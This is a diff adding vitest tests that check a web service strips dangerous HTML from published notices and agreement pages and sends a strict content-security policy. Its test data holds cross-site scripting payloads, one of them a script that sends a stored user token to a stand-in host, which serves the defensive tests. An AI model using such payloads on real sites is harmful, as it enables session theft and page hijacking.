@@ -1,4 +1,6 @@
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import '../src/modules/admin/all-commands.ts';
+import { runCommand } from '../src/modules/admin/commands.ts';
 import { contentSeeder } from '../src/seed/content.ts';
 import { build, type TestService } from './helpers.ts';
 
@@ -98,5 +100,58 @@ describe('document pages', () => {
     const res = await page(`/api/notice/content?id=${id}`);
     expect(res.body).toContain('&lt;img src=x onerror=alert(1)&gt;');
     expect(res.body).toContain('<p>正文</p>');
+  });
+});
+
+describe('maintained HTML in the document pages', () => {
+  const publish = async (content: string) => {
+    const { id } = (await runCommand({ db: service.db, settings: service.settings }, 'notice:publish', { title: '公告', content })) as { id: number };
+    return page(`/api/notice/content?id=${id}`);
+  };
+
+  it.each([
+    ['a script reading the stored token', '<p>正文</p><script>fetch("//x.test/?" + localStorage.user_token)</script>', /<script|localStorage/],
+    ['an event handler', '<img src="a.png" onerror="window.hacked = 1">', /onerror|hacked/],
+    ['a javascript: link', '<a href="javascript:window.hacked = 1">点我</a>', /javascript:|hacked/],
+    ['an svg that runs on load', '<svg onload="window.hacked = 1"><script>window.hacked = 2</script></svg>', /onload|<script|hacked/],
+    ['a frame with its own document', '<iframe srcdoc="<script>parent.hacked = 1</script>"></iframe>', /iframe|srcdoc|hacked/],
+    ['a form posting elsewhere', '<form action="https://x.test/"><button formaction="https://x.test/">提交</button></form>', /<form|action=/],
+    ['a style sheet and a base address', '<style>body{display:none}</style><base href="https://x.test/"><link rel="stylesheet" href="https://x.test/a.css">', /<style>body|<base|<link/],
+  ])('removes %s from a notice', async (_case, content, forbidden) => {
+    const res = await publish(content);
+    expect(res.statusCode).toBe(200);
+    expect(res.body.split('<main>')[1]).not.toMatch(forbidden);
+  });
+
+  it('keeps paragraphs, inline styles, pictures and links', async () => {
+    const html = '<p style="color: red">红色<b>加粗</b></p><img src="https://x.test/a.png"><a href="https://x.test/">链接</a>';
+    expect((await publish(html)).body).toContain(`<main>${html}</main>`);
+  });
+
+  it.each(['/api/notice/content?id=1', '/api/notice/content?id=999', '/api/cms/user_agreement', '/api/cms/privacy_policy'])(
+    'sends %s with a policy that runs no script and lets only the service frame it',
+    async (url) => {
+      const res = await page(url);
+      expect(res.headers['content-security-policy']).toBe(
+        "default-src 'none'; img-src * data:; style-src 'unsafe-inline'; base-uri 'none'; form-action 'none'; frame-ancestors 'self'; sandbox",
+      );
+      expect(res.headers['x-content-type-options']).toBe('nosniff');
+    },
+  );
+
+  it('lets the origins of apps served elsewhere frame the documents', async () => {
+    const other = await build({ settings: { appOrigins: ['https://app.example.test'] } });
+    try {
+      const res = await other.app.inject({ url: '/api/cms/user_agreement' });
+      expect(res.headers['content-security-policy']).toContain("frame-ancestors 'self' https://app.example.test;");
+    } finally {
+      await other.close();
+    }
+  });
+
+  it('cleans the agreements as it cleans notices', async () => {
+    await service.db.updateTable('documents').set({ content: '<h2>一、总则</h2><img src=x onerror=alert(1)>' }).where('slug', '=', 'user_agreement').execute();
+    const res = await page('/api/cms/user_agreement');
+    expect(res.body).toContain('<h2>一、总则</h2><img src="x">');
   });
 });
